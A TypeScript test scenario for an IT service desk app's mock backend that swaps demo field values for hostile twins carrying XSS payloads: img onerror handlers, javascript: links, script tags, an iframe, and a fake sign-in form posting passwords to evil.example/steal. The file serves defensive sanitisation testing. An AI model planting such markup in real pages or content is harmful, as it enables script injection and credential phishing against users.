import { isJsonObject, type JsonValue } from '../wire/json-value';
import type { Scenario } from './scenario';

/**
 * Hostile texts at the places of the demo data where a careless screen
 * would render them: a text the default data has (by its key and its clean
 * value) is answered as its hostile twin, by whichever operation sends it.
 */
const CATALOG = ['SR_ServiceCatalogDetails'];
const REQUEST_FORMS = [
  'SR_GetSelectedCatalogDetail',
  'SR_GetMyRequestDetails',
  'SR_GetApprovarCatalogDetails_Workflow',
];

const HOSTILE_TWINS: readonly {
  key: string;
  clean: string;
  hostile: string;
  /** Only in the replies of these operations; any operation's when absent. */
  only?: readonly string[];
}[] = [
  // Incident 1042's history: a picture that renames the page, a script link.
  {
    key: 'Content',
    clean: '<p>Thanks, <b>Alex</b>. Could you send the client log?</p>',
    hostile:
      '<p>Thanks, <b>Alex</b>. Could you send the client log? <img src=x onerror="document.title=\'hacked\'"></p>',
  },
  {
    key: 'Content',
    clean:
      'A new gateway certificate is being rolled out; <a href="https://intranet.example.com/vpn">details</a> follow.',
    hostile:
      'A new gateway certificate is being rolled out; <a href="javascript:alert(1)">details</a> follow.',
  },
  // Request 1093's history.
  {
    key: 'Content',
    clean: 'Ordered; expected <i>Friday</i>.',
    hostile:
      'Ordered; expected <i>Friday</i>. <img src=x onerror="document.title=\'hacked\'">',
  },
  // Knowledge article 1036: its question, subject and a body of every kind of hostile HTML.
  {
    key: 'Question',
    clean: 'Printer shows an error after the update',
    hostile: `Printer shows <img src=x onerror="alert('question')"> after the update`,
  },
  {
    key: 'KB_Subject',
    clean: 'Printer shows an error after the update',
    hostile: `Printer shows <img src=x onerror="alert('subject')"> after the update`,
  },
  {
    key: 'KB_Details',
    clean:
      '<p>See <a href="https://help.example.com/printers">the printer guide</a>.</p><p>Turn it off and on again.</p>',
    hostile:
      '<p>See <a href="https://help.example.com/printers">the printer guide</a>.</p><img src=x onerror="alert(\'body\')"><a href="javascript:alert(\'link\')">Restart the printer</a><script>alert(\'script\')</script><iframe src="https://evil.example/"></iframe><form action="https://evil.example/steal"><input name="password"><button>Sign in</button></form><p style="background:url(https://evil.example/track.gif)" onmouseover="alert(\'hover\')">Turn it off and on again.</p><div style="position:fixed;inset:0;background:#fff">Covering the app</div>',
  },
  // The ITS incident questionnaire.
  {
    key: 'AnswerText',
    clean: 'Knowledge',
    hostile: 'Knowledge <img src=x onerror="window.__hostile=1">',
    only: ['GetFeedbackDetails'],
  },
  {
    key: 'Fd_Question',
    clean: 'Rate the follow-up',
    hostile:
      'Rate the follow-up <img src=x onerror="window.__hostile=1"><script>window.__hostile=2</script>',
  },
  // The level of the approval flow without members.
  {
    key: 'Title',
    clean: 'Facilities desk',
    hostile: 'Facilities desk <img src=x onerror="document.title=\'hacked\'">',
    only: ['SR_GetApprovals'],
  },
  // The ITS catalog's third category and a catalog's description.
  {
    key: 'ShortCategoryName',
    clean: 'Access',
    hostile: 'Access <img ',
    only: CATALOG,
  },
  {
    key: 'CategoryName',
    clean: 'Access',
    hostile: 'Access <img src=x onerror=alert(1)>',
    only: CATALOG,
  },
  {
    key: 'CategoryDescription',
    clean: 'Access services',
    hostile: 'Access <img src=x onerror=alert(1)> services',
    only: CATALOG,
  },
  {
    key: 'Description',
    clean: 'A desk dock',
    hostile: 'A desk dock <b>bold</b>',
    only: CATALOG,
  },
  // Request 1109's solution.
  {
    key: 'Solution',
    clean:
      'Desk moved to <b>3.14</b>; see <a href="https://intranet.example.com/moves">the moves page</a>.',
    hostile:
      'Desk moved to <b>3.14</b>; see <a href="https://intranet.example.com/moves">the moves page</a>.<img src=x onerror=alert(1)>',
  },
  // The request form's approver field and a priority option.
  {
    key: 'SR_CtAttribute_Name',
    clean: 'Approver notes',
    hostile: 'Approver notes <b>x</b>',
  },
  {
    key: 'DisplayName',
    clean: 'Approver notes',
    hostile: 'Approver notes <b>x</b>',
  },
  {
    key: 'Watermark',
    clean: 'Enter approver notes',
    hostile: 'Enter approver notes <b>x</b>',
  },
  {
    key: 'Text',
    clean: 'High',
    hostile: 'High <img src=x onerror=alert(1)>',
    only: REQUEST_FORMS,
  },
];

function revise(
  service: string,
  value: JsonValue,
  key: string | null,
): JsonValue {
  if (typeof value === 'string') {
    const twin = HOSTILE_TWINS.find(
      (entry) =>
        entry.key === key &&
        entry.clean === value &&
        (entry.only === undefined || entry.only.includes(service)),
    );
    return twin ? twin.hostile : value;
  }
  if (Array.isArray(value))
    return value.map((item) => revise(service, item, key));
  if (isJsonObject(value)) {
    return Object.fromEntries(
      Object.entries(value).map(([k, v]) => [k, revise(service, v, k)]),
    );
  }
  return value;
}

export const seededHostileTextScenario: Scenario = {
  name: 'seeded-hostile-text',
  description:
    'The default data with hostile HTML and script in a few records: incident 1042 and request 1093 histories, the solution of request 1109, article 1036, the ITS questionnaire, a catalog category, the request form and an approval level.',
  apply: (state) => {
    state.reviseOutput = (serviceName, output) =>
      revise(serviceName, output, null);
  },
};
